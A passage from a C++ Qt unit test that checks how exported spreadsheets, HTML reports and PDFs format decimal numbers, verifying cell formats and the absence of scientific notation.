    QCOMPARE(QByteArray("1.3000001").toFloat(), ratio);

    QTemporaryDir dir;
    if (test::UnzipAvailable()) {
        // The workbook keeps the exact quotient under the format of the table's decimals.
        const QString xlsx = dir.filePath(QStringLiteral("numbers.xlsx"));
        QVERIFY(!WriteProjectXlsx(doc, result, xlsx));
        const QByteArray rows = test::ZipEntry(xlsx, QStringLiteral("xl/worksheets/sheet2.xml"));
        const QByteArray styles = test::ZipEntry(xlsx, QStringLiteral("xl/styles.xml"));
        const QRegularExpressionMatch l2 =
            QRegularExpression(QStringLiteral("<c r=\"L2\"[^>]*><v>([^<]*)</v></c>"))
                .match(QString::fromUtf8(rows));
        QVERIFY2(l2.hasMatch(), rows.constData());
        QCOMPARE(l2.captured(1).toFloat(), ratio);
        QCOMPARE(test::FormatOf(rows, styles, QStringLiteral("L2")), QStringLiteral("0.0"));
        QCOMPARE(test::FormatOf(rows, styles, QStringLiteral("L4")), QStringLiteral("0.00000"));
        QCOMPARE(test::CheckProjectXlsx(xlsx, doc), QString());
    }

    // The report: the numbers in decimals, each whole on one line of its cell.
    const ProjectReport report(doc, result);
    const QString html = ProjectReportHtml(report, true);
    QVERIFY(!html.contains(QStringLiteral("5e-04")));
    if (test::PdfToolsAvailable()) {
        const QString pdf = dir.filePath(QStringLiteral("numbers.pdf"));
        QVERIFY(!WriteProjectPdf(report, true, pdf));
        const QString text = test::PdfText(pdf);
        QVERIFY2(!text.contains(QStringLiteral("e-0")), qPrintable(text));
        for (const QString& number :
             {QStringLiteral("0.0005"), QStringLiteral("66.66666"), QStringLiteral("1.3")})
            QVERIFY2(text.contains(number), qPrintable(number + QStringLiteral("\n") + text));
    }
}

} // namespace

QTEST_MAIN(ExportsTest)
#include "tst_exports.moc"
